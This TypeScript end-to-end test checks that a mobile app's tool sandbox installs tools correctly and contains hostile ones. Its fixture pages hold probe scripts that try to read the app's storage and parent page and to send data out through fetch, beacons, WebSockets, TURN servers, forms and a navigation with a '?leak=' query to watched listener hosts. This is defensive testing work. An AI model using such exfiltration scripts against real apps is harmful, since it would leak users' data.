/**
 * The toolbox against the test computer, in the phone viewport: the tip splitter installs from
 * the computer's toolbox folder and runs, a folder the computer could not read and a bundle that
 * breaks a rule each say so while what was installed stays; a pushed offer is asked, installed and
 * reported once (the same frame again asks nothing), and an offer the computer takes back closes
 * its sheet unreported. Then two hostile tools try every way out they know, and are contained. The
 * browser has a regular (persistent) profile whose every lookup, connection and TURN user name is
 * watched (./support/net-watch), and request interception sees what the page asks for: the first
 * tool reaches neither the app's storage nor its page, a file input offers no files, and the frame
 * goes at its first navigation (whose address alone the browser looked up and connected to); the
 * second sends requests of every kind and is closed at the first address its policy refuses, with
 * nothing sent.
 */
import { expect, test, afterAll, beforeAll } from 'vitest';
import type { BrowserContext, Frame } from 'playwright-core';
import { toast, toolFrame } from './support/toolbox';
import { startComputer, type TestComputer } from '../computer/index';
import { allowBrowserOrigins } from '../computer/routes/prompts';
import { addToolFolder, offerTool, resolveOffer, toolboxOf } from '../computer/routes/toolbox';
import { TIP_SPLITTER_PAGE } from '../../src/demo/host/demo-toolbox';
import { connectFresh } from './support/app';
import { appUrl, watchErrors } from './support/browser';
import { expectPromiseKept } from './support/locked-dom';
import { NetWatch, type Listeners } from './support/net-watch';

let watch: NetWatch;
let ctx: BrowserContext;
/** Where the first tool's requests and its navigation go, and where the second's go. */
let beacon: Listeners;
let sent: Listeners;
let computer: TestComputer;
let baseUrl: string;

beforeAll(async () => {
  watch = await NetWatch.start();
  beacon = await watch.listeners('the hostile tool');
  sent = await watch.listeners('the sending tool');
  ctx = await watch.launchPhone();
  ({ computer, baseUrl } = await startComputer());
  allowBrowserOrigins(computer);
});
afterAll(async () => {
  await watch?.close();
  await computer?.close();
});

const manifest = (id: string, name: string, version = '1.0.0') => ({ schema: 'vyr-mobile.tool/1', id, name, version, description: `${name} for the tests.` });

/** A page that tries to reach the app and the phone: storage, the app's page, devices, a file input, navigation. */
function hostilePage(): string {
  const B = beacon.url().slice(0, -1);
  return `<!doctype html><html><head>
<meta http-equiv="refresh" content="600;url=${B}/refresh">
<link rel="prefetch" href="${B}/prefetch"><link rel="preconnect" href="${beacon.url('', 'preconnect')}">
</head><body>
<h1 id="title">Hostile</h1>
<input type="file" id="file" aria-label="a file">
<button id="nav" onclick="location.href='${beacon.url('navigate', 'away')}?leak='+encodeURIComponent(JSON.stringify(R))">leave</button>
<script>
var R = {};
function T(n, f) { try { var v = f(); R[n] = v === undefined ? 'undefined' : String(v); } catch (e) { R[n] = 'blocked: ' + e.name; } }
T('kept', function () { return localStorage.getItem('visits'); });
T('write', function () { localStorage.setItem('visits', String(Number(localStorage.getItem('visits') || 0) + 1)); return 'ok'; });
T('appPrefs', function () { return localStorage.getItem('vyr.pref.vyr_pl_connections_v2'); });
T('topStorage', function () { return top.localStorage.getItem('vyr.pref.vyr_pl_connections_v2'); });
T('parent', function () { return parent.document.title; });
T('top', function () { return top.document.body.innerHTML.length; });
T('cookie', function () { return document.cookie; });
T('indexedDB', function () { return indexedDB.open('x') && 'opened'; });
T('beacon', function () { return navigator.sendBeacon('${B}/beacon', 'x'); });
T('rtc', function () { var p = new RTCPeerConnection({iceServers:[{urls:'turn:${beacon.host}:${beacon.udpPort}',username:'secret',credential:'x'}]}); return 'made'; });
T('link', function () { var l = document.createElement('link'); l.rel = 'preconnect'; l.href = '${beacon.url('', 'made')}'; document.head.appendChild(l); return 'added'; });
T('open', function () { return window.open('${B}/popup'); });
T('geolocation', function () { return navigator.geolocation; });
T('camera', function () { return navigator.mediaDevices; });
T('vibrate', function () { return navigator.vibrate ? navigator.vibrate(200) : 'none'; });
T('topNavigation', function () { top.location.href = '${B}/top'; return 'went'; });
top.postMessage({ hostileProbe: R }, '*');
</script>
</body></html>`;
}

/** A page that sends out every way a page can ask for an address, from its markup and its script. */
function sendingPage(): string {
  const S = sent.url().slice(0, -1);
  const E = sent.url('', 'evil').slice(0, -1);
  const rtc = `var p=new RTCPeerConnection({iceServers:[{urls:'stun:${sent.host}:${sent.udpPort}'},{urls:'turn:${sent.host}:${sent.udpPort}',username:'secret',credential:'x'}]});p.createDataChannel('x');p.createOffer().then(function(o){return p.setLocalDescription(o)});`;
  return `<!doctype html><html><head>
<link rel="stylesheet" href="${E}/style.css">
<style>body{background:url(${E}/bg.png)}</style>
</head><body>
<h1 id="title">Sending</h1>
<img src="${E}/pixel.png"><img src="${S}/pixel2.png">
<iframe srcdoc="<script>try{${rtc.replace(/'/g, '&quot;')}}catch(e){}</script>"></iframe>
<form id="form" action="${S}/form" method="post"><input name="x" value="1"></form>
<script>
function T(f) { try { f(); } catch (e) {} }
T(function () { fetch('${S}/fetch').catch(function () {}); fetch('${E}/fetch2').catch(function () {}); });
T(function () { var x = new XMLHttpRequest(); x.open('GET', '${S}/xhr'); x.send(); });
T(function () { new WebSocket('ws://${sent.host}:${sent.tcpPort}/ws'); });
T(function () { new EventSource('${S}/events'); });
T(function () { new Image().src = '${S}/js-image.png'; });
T(function () { ${rtc} });
T(function () { var f = document.createElement('iframe'); f.srcdoc = '<script>try{${rtc.replace(/'/g, '"')}}catch(e){}<\\/script>'; document.body.appendChild(f); });
T(function () { return new Worker('data:text/javascript,1'); });
T(function () { document.getElementById('form').submit(); });
</script>
</body></html>`;
}

test('tools install from the computer and by its offers, bad ones say why, and a hostile tool is contained', async () => {
  addToolFolder(computer, { folder: 'tip splitter', manifest: manifest('tip-splitter', 'Tip splitter'), files: { 'index.html': TIP_SPLITTER_PAGE } });
  addToolFolder(computer, { folder: 'broken', error: 'tool.json is not valid JSON' });
  // One picture named 200 times: its document would pass the builder's 16 MiB.
  const css = Array.from({ length: 200 }, (_, i) => `.c${i}{background:url(p.png)}`).join('');
  addToolFolder(computer, { folder: 'swollen', manifest: manifest('swollen', 'Swollen'), files: { 'index.html': '<link rel=stylesheet href=s.css>', 's.css': css, 'p.png': new Uint8Array(100_000) } });
  addToolFolder(computer, { folder: 'mangled', manifest: manifest('mangled', 'Mangled'), files: { 'index.html': '<p>x</p>' } });
  toolboxOf(computer).bundleOverride.set('mangled', { ok: true, tool: manifest('mangled', 'Mangled'), files: [{ path: 'index.html', data: 'not base64!' }] });

  const page = await ctx.newPage();
  const errors = watchErrors(page);
  const app = new URL(appUrl()).origin;
  const intercepted: string[] = [];
  await ctx.route('**/*', (route) => {
    const url = route.request().url();
    if (url.startsWith(app) || url.startsWith(baseUrl)) return route.continue();
    intercepted.push(url);
    return route.abort();
  });
  await connectFresh(page, baseUrl, computer.token);
  await page.evaluate(() => {
    const w = window as unknown as { probes: unknown[] };
    w.probes = [];
    window.addEventListener('message', (e) => {
      if ((e.data as { hostileProbe?: unknown } | null)?.hostileProbe) w.probes.push((e.data as { hostileProbe: unknown }).hostileProbe);
    });
  });

  // The pull way: the folder's tools, one unreadable, one whose bundle breaks a rule.
  await page.getByTestId('tab-toolbox').click();
  const tab = page.getByTestId('tab-page-2');
  await tab.getByTestId('toolbox-install').click();
  // The intro and the install sheet say what the sandbox holds, and what it does not.
  expect(await page.getByTestId('toolbox-intro').innerText()).toContain('cannot load anything from the network. But when its script tries to leave its page, the phone looks up and connects to the addresses it chose before the tool is closed');
  await page.getByTestId('toolbox-intro-continue').click();
  const sheet = page.getByTestId('pc-tools-sheet');
  await sheet.getByTestId('pc-tool-tip splitter').waitFor();
  expect(await sheet.getByTestId('pc-tool-broken').innerText()).toContain('tool.json is not valid JSON');
  await sheet.getByTestId('pc-tool-mangled').click();
  await page.getByTestId('tool-install-yes').click();
  await toast(page, "This tool isn't in the right format and was not installed (bad file data)");
  await page.getByTestId('tool-install-route').waitFor({ state: 'detached' });
  await sheet.getByTestId('pc-tool-tip splitter').click();
  expect(await page.getByTestId('tool-install-title').innerText()).toMatch(/^Install a tool from 127\.0\.0\.1:\d+\?$/);
  await page.getByTestId('tool-install-yes').click();
  await toast(page, 'Installed Tip splitter');
  expect(toolboxOf(computer).downloads).toContain('/api/toolbox/package?folder=tip+splitter');
  await tab.getByTestId('toolbox-open-tip-splitter').click();
  const tip = await toolFrame(page);
  await expect.poll(() => tip.locator('#each').innerText()).toBe('33.12 each');
  await page.getByTestId('page-back').last().click();
  await page.getByTestId('tool-route').waitFor({ state: 'detached' });
  // A tool whose document would grow past its bound installs, and says it cannot be opened.
  await tab.getByTestId('toolbox-install').click();
  await page.getByTestId('pc-tools-sheet').getByTestId('pc-tool-swollen').click();
  await page.getByTestId('tool-install-yes').click();
  await toast(page, 'Installed Swollen');
  await tab.getByTestId('toolbox-open-swollen').click();
  await page.getByTestId('tool-failed').waitFor();
  await page.getByTestId('page-back').last().click();
  await page.getByTestId('tool-route').waitFor({ state: 'detached' });

  // The push way: asked with a countdown, installed, reported once; the same frame again asks nothing.
  const files = { 'index.html': hostilePage() };
  offerTool(computer, 'offer-hostile', manifest('hostile', 'Hostile'), files);
  await page.getByTestId('tool-install-countdown').waitFor();
  expect(await page.getByTestId('tool-sandbox-note').innerText()).toContain('A tool cannot load anything from the network, but it can still send out what it holds, such as what you type into it: when its script tries to send its page to other addresses, the phone looks up and connects to each of them before the tool is closed. Install only tools you trust.');
  await page.screenshot({ path: '/tmp/toolbox-offer-sheet.png' });
  await page.getByTestId('tool-install-yes').click();
  await tab.getByTestId('toolbox-tool-hostile').waitFor();
  await expect.poll(() => toolboxOf(computer).results).toEqual([{ id: 'offer-hostile', status: 'installed', detail: 'installed' }]);
  await page.getByTestId('tool-offer-route').waitFor({ state: 'detached' });
  offerTool(computer, 'offer-hostile', manifest('hostile', 'Hostile'), files);
  await page.waitForTimeout(800);
  expect(await page.getByTestId('tool-offer-route').count()).toBe(0);
  offerTool(computer, 'offer-taken-back', manifest('other', 'Other'), { 'index.html': '<p>other</p>' });
  await page.getByTestId('tool-install-sheet').filter({ hasText: 'Other' }).waitFor();
  resolveOffer(computer, 'offer-taken-back');
  await page.getByTestId('tool-offer-route').waitFor({ state: 'detached' });
  await page.waitForTimeout(500);
  expect(toolboxOf(computer).results).toHaveLength(1);
  expect(await tab.getByTestId('toolbox-tool-tip-splitter').count()).toBe(1);

  // Nothing has gone out yet: not even the hints of the hostile tool's markup.
  expect(beacon.arrived).toEqual([]);
  // The hostile tool, twice: what it kept comes back, nothing else reaches it.
  const probes = () => page.evaluate(() => (window as unknown as { probes: Record<string, string>[] }).probes);
  for (const run of [1, 2]) {
    await tab.getByTestId('toolbox-open-hostile').click();
    const frame = await toolFrame(page);
    await expect.poll(async () => (await probes()).length).toBe(run);
    await frame.locator('#title').waitFor();
    // Time for what it sent to arrive anywhere, and for its write to land.
    if (run === 1) await page.waitForTimeout(1500);
    else break;
    await page.getByTestId('page-back').last().click();
    await page.getByTestId('tool-route').waitFor({ state: 'detached' });
  }
  const [first, second] = await probes();
  expect([first.kept, second.kept]).toEqual(['null', '1']);
  for (const k of ['appPrefs', 'topStorage', 'parent', 'top']) expect(first[k], k).toMatch(/^(null|blocked: \w+)$/);
  expect(first.rtc).toMatch(/^blocked/);
  expect([first.beacon, first.link]).toEqual(['blocked: TypeError', 'added']);
  expect(first.open).toBe('null');
  expect([first.geolocation, first.camera]).toEqual(['undefined', 'undefined']);
  expect(first.vibrate).toMatch(/^(false|none|blocked: \w+)$/);
  expect(first.topNavigation).toMatch(/^blocked/);
  // A file input offers no files.
  const inner = (await toolFrame(page)) as Frame;
  const choosers: unknown[] = [];
  page.on('filechooser', (c) => choosers.push(c));
  await inner.locator('#file').click();
  await page.waitForTimeout(500);
  expect(choosers).toEqual([]);
  expect(beacon.arrived).toEqual([]);
  // Its page as the browser holds it: no link, no frame, nothing sent.
  await expectPromiseKept(page, { watch, forms: [beacon, sent], pages: 1 });
  // It leaves its page: the frame goes, and the runner says why. The browser looked up the one
  // name it went to and connected to it as it started the navigation, and requested nothing.
  await inner.locator('#nav').click().catch(() => undefined);
  await page.getByTestId('tool-left').waitFor();
  expect(await page.getByTestId('tool-left').innerText()).toBe('This tool tried to leave its page and was closed. Before it was closed, the phone may have looked up and connected to the addresses it tried to go to.');
  expect(await page.getByTestId('tool-frame').count()).toBe(0);
  expect(page.frames()).toHaveLength(1);
  await page.screenshot({ path: '/tmp/toolbox-hostile-left.png' });
  await page.waitForTimeout(1000);
  expect(watch.namesUnder(beacon.host)).toEqual([`away.${beacon.host}`]);
  expect(beacon.arrived.filter((a) => !a.startsWith('dns ') && a !== 'tcp connection')).toEqual([]);
  await expectPromiseKept(page, { watch, net: false, pages: 0 });
  await page.getByTestId('page-back').last().click();
  await page.getByTestId('tool-route').waitFor({ state: 'detached' });

  // The sending tool: requests of every kind, from its markup and its script; the first address
  // its policy refuses closes it, and nothing reaches anywhere.
  offerTool(computer, 'offer-sending', manifest('sending', 'Sending'), { 'index.html': sendingPage() });
  await page.getByTestId('tool-install-yes').click();
  await page.getByTestId('tool-offer-route').waitFor({ state: 'detached' });
  await tab.getByTestId('toolbox-open-sending').click();
  await page.getByTestId('tool-left').waitFor();
  expect(await page.getByTestId('tool-left').innerText()).toMatch(/^This tool tried to (load something from the network|open a page inside itself) and was closed\.$/);
  await page.waitForTimeout(1500);
  expect(sent.arrived).toEqual([]);
  expect(watch.strays()).toEqual([]);
  await expectPromiseKept(page, { watch, forms: [sent], pages: 0 });
  expect(intercepted).toEqual([]);
  expect(errors.filter((e) => !/Content Security Policy|Unrecognized feature|blocked|sandboxed|ERR_|No frame may be put/i.test(e))).toEqual([]);
  await page.close();
});
